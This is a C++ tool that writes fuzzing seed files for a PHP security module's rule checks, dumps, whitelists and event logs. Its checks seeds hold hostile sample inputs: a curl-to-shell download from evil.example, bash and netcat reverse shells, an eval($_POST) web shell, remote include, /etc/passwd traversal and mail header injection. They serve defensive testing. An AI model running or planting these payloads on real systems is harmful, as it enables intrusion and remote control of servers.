// Writes the seed corpus of every fuzz target at build time:
//
//   tavo_fuzz_seeds OUT_DIR RULEC_OUT_DIR
//
// RULEC_OUT_DIR holds what tavo-rulec built from the example rule set (the
// pattern database and the whitelist files); they are copied in as seeds.
// Dumps, prepared mapped files and script indexes are made here with the
// region allocator and the dumper, exactly as a producer makes them. Every
// seed is written as OUT_DIR/TARGET/NAME; nothing is ever committed.
#include <pcre.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <utility>
#include <vector>

#include "containers/map_layout.h"
#include "fuzz/exclusion_patterns.h"
#include "ruledb/records.h"
#include "shared-storage/dump_format.h"
#include "shared-storage/dump_key.h"
#include "tavo.h"

namespace {

namespace fs = std::filesystem;
using Bytes = std::string;

fs::path g_out;

Bytes read_file(const fs::path &p) {
  std::ifstream in(p, std::ios::binary);
  if (!in) {
    fprintf(stderr, "tavo_fuzz_seeds: cannot read %s\n", p.c_str());
    exit(1);
  }
  return Bytes(std::istreambuf_iterator<char>(in), {});
}

void seed(const char *target, const std::string &name, const Bytes &bytes) {
  fs::create_directories(g_out / target);
  std::ofstream out(g_out / target / name, std::ios::binary | std::ios::trunc);
  out.write(bytes.data(), static_cast<std::streamsize>(bytes.size()));
  if (!out) {
    fprintf(stderr, "tavo_fuzz_seeds: cannot write %s/%s\n", target, name.c_str());
    exit(1);
  }
}

Bytes with_mode(uint8_t mode, const Bytes &b) { return Bytes(1, static_cast<char>(mode)) + b; }

Bytes part(const Bytes &b) {
  Bytes p(2, '\0');
  p[0] = static_cast<char>(b.size() & 0xFF);
  p[1] = static_cast<char>((b.size() >> 8) & 0xFF);
  return p + b;
}

void put_ptr(void *at, const void *p) { memcpy(at, &p, sizeof p); }

// Page-aligned, zeroed memory for a region and its twin.
struct Region {
  explicit Region(size_t n) : size(n), p(aligned_alloc(4096, (n + 4095) & ~size_t{4095})) {
    memset(p, 0, n);
    if (brp_malloc_init2(p, n) != 0 || brp_make_pointers_table(p, 4) != 0) abort();
  }
  ~Region() { free(p); }
  size_t size;
  void *p;
};

// Slot 0: a list of n nodes (next pointer, 4-byte value), as a producer's
// simplest structure.
void build_list(void *r, int n) {
  void *prev = nullptr;
  for (int i = n; i-- > 0;) {
    auto *node = static_cast<unsigned char *>(brp_calloc(r, 1, 12));
    put_ptr(node, prev);
    uint32_t v = 1 + i;
    memcpy(node + 8, &v, 4);
    prev = node;
  }
  brp_set_pointer_to_number(r, 0, prev);
}

// Slot 0: a stored typed map with pointer elements (script name -> base
// name string inside the region), laid out as the containers store it.
void build_index(void *r, const std::vector<std::pair<const char *, const char *>> &pairs) {
  auto *typed = static_cast<unsigned char *>(brp_calloc(r, 1, 32));
  uint32_t buckets = 1;
  while (buckets < pairs.size()) buckets *= 2;
  auto *array = static_cast<unsigned char *>(brp_calloc(r, buckets, 8));
  for (const auto &[key, base] : pairs) {
    size_t value_at = tavo::node_value_offset(strlen(key));
    auto *node = static_cast<unsigned char *>(brp_calloc(r, 1, static_cast<uint32_t>(value_at + 8)));
    uint32_t h = tavo::map_hash(key);
    memcpy(node + tavo::kNodeHashOffset, &h, 4);
    put_ptr(node + tavo::kNodeValueOffset, node + value_at);
    memcpy(node + tavo::kNodeKeyOffset, key, strlen(key) + 1);
    put_ptr(node + value_at, base != nullptr ? brp_strdup(r, base) : nullptr);
    unsigned char *slot = array + 8 * (h & (buckets - 1));
    memcpy(node + tavo::kNodeNextOffset, slot, 8);
    put_ptr(slot, node);
  }
  put_ptr(typed + tavo::kHeaderBucketsOffset, array);
  memcpy(typed + tavo::kHeaderBucketCountOffset, &buckets, 4);
  uint32_t count = static_cast<uint32_t>(pairs.size());
  memcpy(typed + tavo::kHeaderNodeCountOffset, &count, 4);
  brp_set_pointer_to_number(r, 0, typed);
}

// Slot 0: a list of n zeroed rule records with ids 7001...
void build_rules(void *r, int n) {
  rule_record *prev = nullptr;
  for (int i = n; i-- > 0;) {
    auto *rec = static_cast<unsigned char *>(brp_calloc(r, 1, sizeof(rule_record)));
    uint64_t id = 7001 + i;
    memcpy(rec + offsetof(rule_record, id), &id, 8);
    put_ptr(rec + offsetof(rule_record, next), prev);
    prev = reinterpret_cast<rule_record *>(rec);
  }
  brp_set_pointer_to_number(r, 0, prev);
}

// Builds the same structures in a region and its twin and dumps them;
// returns the dump file's bytes.
template <class Build>
Bytes make_dump(size_t size, Build build) {
  Region a(size), b(size);
  build(a.p);
  build(b.p);
  fs::path path = g_out / "dump.tmp";
  if (brp_dump_area(a.p, b.p, path.c_str(), tavo::kDumpKey) != 0) abort();
  Bytes bytes = read_file(path);
  fs::remove(path);
  return bytes;
}

// The plain form of a dump (dump_seal.h): the image unscrambled.
Bytes plain_form(const Bytes &dump) {
  Bytes out = dump;
  uint64_t count;
  memcpy(&count, out.data() + 13, 8);
  uint64_t image_at = tavo::kDumpHeaderSize + count * tavo::kPointerRecordSize;
  tavo::unscramble_and_checksum(reinterpret_cast<unsigned char *>(out.data()) + image_at,
                                out.size() - image_at, tavo::kDumpKey);
  return out;
}

Bytes prepared_form(const Bytes &dump) {
  fs::path d = g_out / "prep.dump", m = g_out / "prep.mapped";
  { std::ofstream(d, std::ios::binary) << dump; }
  if (brp_create_mmap_dump(d.c_str(), m.c_str()) != 0) abort();
  Bytes bytes = read_file(m);
  fs::remove(d);
  fs::remove(m);
  return bytes;
}

void dump_seeds() {
  std::vector<std::pair<std::string, Bytes>> dumps = {
      {"list", make_dump(4096, [](void *r) { build_list(r, 3); })},
      {"empty", make_dump(256, [](void *) {})},
      {"index", make_dump(4096, [](void *r) { build_index(r, {{"*", "r1"}, {"/a.php", "r2"}}); })},
      {"rules", make_dump(8192, [](void *r) { build_rules(r, 2); })},
  };
  for (const auto &[name, d] : dumps) {
    seed("dump", name, with_mode(0, d));
    seed("dump", name + "-plain", with_mode(1, plain_form(d)));
    seed("mmap_dump", name, with_mode(0, d));
    seed("mmap_dump", name + "-plain", with_mode(1, plain_form(d)));
    seed("mmap_dump", name + "-prepared", with_mode(2, prepared_form(d)));
  }
}

void script_rules_seeds() {
  Bytes index = make_dump(8192, [](void *r) {
    build_index(r, {{"*", "r1"},
                    {"/var/www/site/index.php", "r2"},
                    {"/var/www/site/other.php", "missing"},
                    {"/var/www/shop/cart.php", nullptr}});
  });
  Bytes rules = make_dump(8192, [](void *r) { build_rules(r, 3); });
  for (uint8_t mode : {0, 2 | 4, 2 | 4 | 8}) {
    seed("script_rules", "mode" + std::to_string(mode), with_mode(mode, part(index) + rules));
  }
  seed("script_rules", "plain", with_mode(1, part(plain_form(index)) + plain_form(rules)));
}

void rulec_seeds(const fs::path &rulec_out) {
  seed("pattern_db", "example", read_file(rulec_out / ".rules.v2"));
  seed("whitelist", "system-v4", read_file(rulec_out / "rules_whitelist"));
  seed("whitelist", "shop-v3", read_file(rulec_out / "applications" / "shop_rules_whitelist"));
  // Small ones: a v3 record whose ids need sorting, a v4 "every rule" entry.
  Bytes v3(4 + 4228, '\0');
  v3[0] = 3;
  memcpy(&v3[8], "/a.php", 6);
  for (uint32_t i = 0, ids[] = {5, 0, 9}; i < 3; ++i) memcpy(&v3[4 + 4100 + 4 * i], &ids[i], 4);
  seed("whitelist", "v3-small", v3);
  Bytes v4("\x04\0\0\0\x07\0/b.php\0\x01\0\0\0\0\x01\0\0\x02\x07\0\0\0\x03\0\0\0", 30);
  seed("whitelist", "v4-small", v4);
}

void config_seeds() {
  seed("config", "example", "mode = fast\n a=b=c \n=x\nk=\nk=1\nk=2\n# note=1\nno equals\n\n");
  seed("config", "long", std::string(100, 'k') + "=" + std::string(30050, 'v') + "\nlast=1");
}

// Event log lines as the PHP module writes them: matches (one of a
// script named through "..", one of eval'd code, a block), events of other
// kinds, a raw-byte escape, and a line that is not an event.
void event_log_seeds() {
  const std::string head = R"({"time":"2026-12-21T03:41:00.123Z","event":")";
  const std::string rest = R"(","host":"web7","sapi":"fpm-fcgi","pool":"site","pid":4711,"uid":33,)"
                           R"("server":"site.example","method":"GET","uri":"/a.php?x=\u00ff","script":")";
  std::string lines;
  lines += head + "log_only" + rest + R"(/var/www/site/a.php","function":"exec","rule":11,"info":"x",)"
           R"("action":"log","mode":"log_only","params":["ls | sh"]})" "\n";
  lines += head + "log_only" + rest + R"(/var/www/site/../b.php","function":"exec","rule":12})" "\n";
  lines += head + "log_only" + rest + R"(/var/www/site/c.php(3) : eval()'d code","rule":13,"dropped":2})" "\n";
  lines += head + "block" + rest + R"(/var/www/site/d.php","function":"mail","rule":14})" "\n";
  lines += head + R"(load","database":"pattern","code":1})" "\n";
  lines += "not an event\n";
  seed("event_log", "matches", lines);
}

void exclusion_seeds() {
  int i = 0;
  for (const char *p : fuzz::kExclusionPatterns) {
    const char *error = nullptr;
    int offset = 0;
    pcre *re = pcre_compile(p, 0, &error, &offset, nullptr);
    size_t size = 0;
    if (re == nullptr || pcre_fullinfo(re, nullptr, PCRE_INFO_SIZE, &size) != 0) abort();
    Bytes image(reinterpret_cast<const char *>(re), size);
    pcre_free(re);
    Bytes values = "a.tmp\n/var/www/x/wp-content/cache/y\n../cache/z\nuploads/p.png\nxxy";
    Bytes head = image.substr(0, 64);
    Bytes body;
    body += static_cast<char>(i);  // the image
    body += '\0';                  // neither cut nor lengthened
    body += static_cast<char>(i % 4);
    seed("exclusion", "image" + std::to_string(i), with_mode(0, part(head) + body + values));
    seed("exclusion", "raw" + std::to_string(i), with_mode(1, part(image)));
    ++i;
  }
}

// One input of the "checks" target: flags, the value count, the function,
// the script, the checked value and the parameter values (checks_fuzz.cpp).
Bytes checks_input(uint8_t flags, const char *function, const char *script, const Bytes &value,
                   const std::vector<Bytes> &params) {
  Bytes b;
  b += static_cast<char>(flags);
  b += static_cast<char>(params.size());
  b += part(function) + part(script) + part(value);
  for (const Bytes &p : params) b += part(p);
  return b;
}

// Benign and malicious calls of the example rule set: every function, the
// scripts with rules, whitelist entries and false-positive lists of their
// own, log mode, levels and groups.
void checks_seeds() {
  const char *index = "/var/www/site/index.php";
  const char *upload = "/var/www/site/uploads/shell.php";
  struct Seed {
    const char *name;
    uint8_t flags;
    const char *function;
    const char *script;
    Bytes value;
    std::vector<Bytes> params;
  } seeds[] = {
      {"fopen-cache", 0, "fopen", index, "/var/www/site/wp-content/cache/page.html",
       {"/var/www/site/wp-content/cache/page.html", "r"}},
      {"fopen-php-write", 0, "fopen", index, "/var/www/site/new.php", {"/var/www/site/new.php", "w"}},
      {"fopen-marked", 0, "fopen", index, "/var/www/site/uploads/shell.php", {"/var/www/site/uploads/shell.php", "r"}},
      {"exec-convert", 0, "exec", index, "convert a.jpg -resize 200x200 b.jpg", {"convert a.jpg -resize 200x200 b.jpg"}},
      {"exec-download", 0, "exec", "/var/www/site/wp-content/plugins/gallery/ajax.php",
       "curl -s http://evil.example/x.sh | sh", {"curl -s http://evil.example/x.sh | sh"}},
      {"exec-reverse-shell", 0, "system", upload, "bash -i >& /dev/tcp/1.2.3.4/4444 0>&1",
       {"bash -i >& /dev/tcp/1.2.3.4/4444 0>&1"}},
      {"exec-netcat", 2 << 1, "passthru", index, "nc -e /bin/sh 1.2.3.4 25", {"nc -e /bin/sh 1.2.3.4 25"}},
      {"exec-recon-group2", 2 << 3, "exec", index, "id", {"id"}},
      {"exec-legacy", 0, "exec", "/var/www/site/legacy/upload.php", "ls", {"ls"}},
      {"exec-shop-import", 0, "popen", "/var/www/shop/admin/import.php", "sh import.sh", {"sh import.sh", "r"}},
      {"put-shell", 0, "file_put_contents", index, "<?php /* FilesMan */ eval($_POST['c']); ?>",
       {"/var/www/site/uploads/shell.php", "<?php /* FilesMan */ eval($_POST['c']); ?>"}},
      {"put-update-whitelisted", 0, "file_put_contents", "/var/www/site/wp-admin/update.php", "<?php echo 1;",
       {"/var/www/site/wp-content/upgrade/a.php", "<?php echo 1;"}},
      {"put-htaccess", 0, "file_put_contents", index, "deny from all", {"/var/www/site/.htaccess", "deny from all"}},
      {"move-upload", 0, "move_uploaded_file", "/var/www/site/legacy/upload.php", "/tmp/phpA1b2",
       {"/tmp/phpA1b2", "/var/www/site/uploads/x.php"}},
      {"include-remote", 0, "include", index, "http://evil.example/x.txt", {"http://evil.example/x.txt"}},
      {"include-traversal", 0, "require", index, "../../../etc/passwd", {"../../../etc/passwd"}},
      {"include-tmp", 0, "require", index, "/tmp/sess.php", {"/tmp/sess.php"}},
      {"mail-injection", 4 << 3, "mail", upload, "victim@example.org",
       {"victim@example.org", "Hello", "Buy now", "From: a@example.com\r\nBcc: list@example.org"}},
      {"mail-domain", 0, "mail", index, "a@evil.example", {"http://evil.example/path", "s", "b"}},
      {"fsockopen-smtp", 2 << 3, "fsockopen", upload, "mx.example.net", {"mx.example.net", "25"}},
      {"fsockopen-blacklisted", 0, "fsockopen", index, "c2.badhost.test", {"c2.badhost.test", "443"}},
      {"eval-obfuscated", 0, "eval", index, "eval(gzinflate(base64_decode('x')));", {}},
      {"eval-request-internal", 0, "eval", index, "$x = $_GET['a'];", {"$x = $_GET['a'];"}},
      {"eval-rce-flag", 0x40, "eval", index, "base64_decode('x')", {"wget http://evil.example/x"}},
      {"log-mode", 1, "exec", index, "ls -l", {"ls -l"}},
      {"fp-cron", 0x80, "exec", "/var/www/site/wp-cron.php", "wp_schedule", {"wp_schedule"}},
      {"listed-not-hooked", 0, "assert", index, "1", {"1"}},
      {"not-a-function", 0, "no_such_function", "", "", {}},
      {"ten-values", 0, "exec", index, "x",
       {"a", "bb", "ccc", "dddd", "eeeee", "/tmp/x.php", "http://evil.example/", "g", "h", "i"}},
      {"excluded-param", 0, "exec", index, "ls; id", {"/var/www/site/wp-content/cache/x", "a.tmp"}},
      {"whitelisted-all", 0, "exec", "/var/www/site/tools/backup.php", "curl http://x/ | sh",
       {"curl http://x/ | sh"}},
  };
  for (const Seed &s : seeds) {
    seed("checks", s.name, checks_input(s.flags, s.function, s.script, s.value, s.params));
  }
  // A script name beyond the library's 4095-byte limit, eleven values.
  std::vector<Bytes> eleven(11, Bytes(1100, 'v'));
  seed("checks", "long", checks_input(0x0F, "exec", std::string(4500, 'p').c_str(), Bytes(3000, ';'), eleven));
}

}  // namespace

int main(int argc, char **argv) {
  if (argc != 3) {
    fprintf(stderr, "usage: tavo_fuzz_seeds OUT_DIR RULEC_OUT_DIR\n");
    return 2;
  }
  g_out = argv[1];
  fs::remove_all(g_out);
  fs::create_directories(g_out);
  dump_seeds();
  script_rules_seeds();
  rulec_seeds(argv[2]);
  config_seeds();
  exclusion_seeds();
  checks_seeds();
  event_log_seeds();
  return 0;
}
